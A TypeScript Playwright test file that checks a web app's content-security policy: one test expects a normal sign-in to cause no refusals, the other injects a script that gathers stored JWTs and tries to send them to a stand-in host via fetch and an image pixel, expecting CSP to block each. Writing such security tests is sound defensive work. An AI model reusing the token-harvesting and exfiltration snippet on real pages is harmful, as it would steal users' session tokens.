/*
 * Runs the app in a real browser and records what its content-security policy refuses. The first
 * test expects an ordinary visit, from login to the live feed, to cause no refusal. The second
 * plays a script inside the signed-in page that tries to send the stored tokens elsewhere, and
 * expects each way out to be closed. Both start recording before they open the app, because
 * refusals during loading count as well.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { phonePage } from './support/browser';
import { journeySetup } from './support/journey';
import { demo, signIn } from './support/sandbox';

/** Every content-security-policy refusal on the page, as "directive blocked-address". */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // Registered as an init script so that the listener is there before the app's first resource is
  // requested. The list lives in the page and begins anew at each navigation.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { violations?: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => [...((window as { violations?: string[] }).violations ?? [])]);
}

describe('the app under its content-security policy', () => {
  const journey = journeySetup();

  it('signs in, shows the overview and reaches the feed with nothing refused', async () => {
    const { page, context } = await phonePage(journey.browser);
    const violations = await watchViolations(page);
    const sockets: string[] = [];
    // Playwright reports a socket when it opens and does not repeat it later, so the listener
    // comes before the navigation.
    page.on('websocket', (socket) => sockets.push(socket.url()));
    await page.goto(journey.sandbox.url);
    await page.getByTestId('login-screen').waitFor();
    await page.evaluate(() => document.fonts.ready);
    await signIn(page, demo.premium, journey.sandbox.demoPassword);
    await page.getByTestId('dashboard-screen').first().waitFor();
    await expect
      .poll(() => sockets.some((url) => url.includes('/graphql/realtime')), { timeout: 15_000 })
      .toBe(true);
    // Checked after the feed's socket has been seen, so that a refusal of that connection or of
    // anything earlier is included.
    expect(await violations()).toEqual([]);
    await context.close();
  });

  it('gives a script injected into the page no other host to send the stored token to', async () => {
    const { page, context } = await phonePage(journey.browser);
    const violations = await watchViolations(page);
    await page.goto(journey.sandbox.url);
    await page.getByTestId('login-screen').waitFor();
    await signIn(page, demo.basic, journey.sandbox.demoPassword);
    await page.getByTestId('dashboard-screen').first().waitFor();
    const attempts = await page.evaluate(async () => {
      const stored = Object.values(localStorage).filter((value) => value.startsWith('eyJ'));
      const loot = encodeURIComponent(stored.join(','));
      const outcomes: string[] = [];
      // Both outcomes are caught and noted, so a refused request does not end the script and the
      // attempts below still run.
      await fetch(`http://elders.example/steal?t=${loot}`).then(
        () => outcomes.push('fetch sent'),
        () => outcomes.push('fetch refused'),
      );
      await new Promise<void>((resolve) => {
        const image = new Image();
        image.onload = () => (outcomes.push('image sent'), resolve());
        image.onerror = () => (outcomes.push('image refused'), resolve());
        image.src = `http://elders.example/pixel.png?t=${loot}`;
      });
      // An inline script that is allowed runs during appendChild, so the flag can be read straight
      // afterwards without waiting.
      const script = document.createElement('script');
      script.textContent = 'window.inlineRan = true';
      document.body.appendChild(script);
      outcomes.push(
        (window as { inlineRan?: boolean }).inlineRan ? 'inline script ran' : 'inline script refused',
      );
      // The middle part of a token holds its claims in base64url; putting back + and / makes it
      // readable for atob.
      return {
        outcomes,
        storedIdTokens: stored.filter(
          (value) =>
            JSON.parse(atob(value.split('.')[1].replace(/-/g, '+').replace(/_/g, '/'))).token_use === 'id',
        ).length,
      };
    });
    expect(attempts.outcomes).toEqual(['fetch refused', 'image refused', 'inline script refused']);
    // One stored id token also shows that the attempts had something to carry, so they were not
    // refused with an empty list.
    expect(attempts.storedIdTokens).toBe(1);
    const refused = await violations();
    // The order and any further refusals do not matter; each of the three attempts must have left
    // its own directive.
    expect(refused).toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^connect-src http:\/\/elders\.example/),
        expect.stringMatching(/^img-src http:\/\/elders\.example/),
        expect.stringMatching(/^script-src-elem/),
      ]),
    );
    await context.close();
  });
});
